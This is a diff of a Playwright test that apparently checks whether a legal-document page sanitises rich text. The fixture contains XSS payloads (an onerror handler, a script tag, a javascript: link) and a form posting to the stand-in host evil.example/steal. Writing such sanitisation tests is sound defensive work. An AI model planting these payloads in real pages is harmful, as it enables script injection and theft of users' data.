@@ -1,5 +1,5 @@
 import { test, expect, type Page } from '@playwright/test';
-import { topPage, latestSmsCode } from './helpers';
+import { topPage, latestSmsCode, devPost } from './helpers';
 
 async function loginBySms(page: Page, phone: string) {
   await page.goto('/#/pages/login/login');
@@ -41,13 +41,11 @@ test('a service reply "1001" sends the user to the login page', async ({ page })
 });
 
 test('the service rich text is sanitised before it shows', async ({ page }) => {
-  await page.request.post('/api/__dev/legal-doc', {
-    data: {
-      docType: 'user_agreement',
-      title: '测试协议',
-      contentRich: '<p id="body">正文</p><img src="x" onerror="window.__pwned=1"><script>window.__pwned=2</script><a href="javascript:window.__pwned=3">点我</a>' +
-        '<form action="https://evil.example/steal"><input name="q" value="1"><button>提交</button></form>',
-    },
+  await devPost(page, '/legal-doc', {
+    docType: 'user_agreement',
+    title: '测试协议',
+    contentRich: '<p id="body">正文</p><img src="x" onerror="window.__pwned=1"><script>window.__pwned=2</script><a href="javascript:window.__pwned=3">点我</a>' +
+      '<form action="https://evil.example/steal"><input name="q" value="1"><button>提交</button></form>',
   });
   await page.goto('/#/pages-sub/my/legal-text?type=user_agreement');
   await expect(topPage(page).getByText('正文')).toBeVisible();
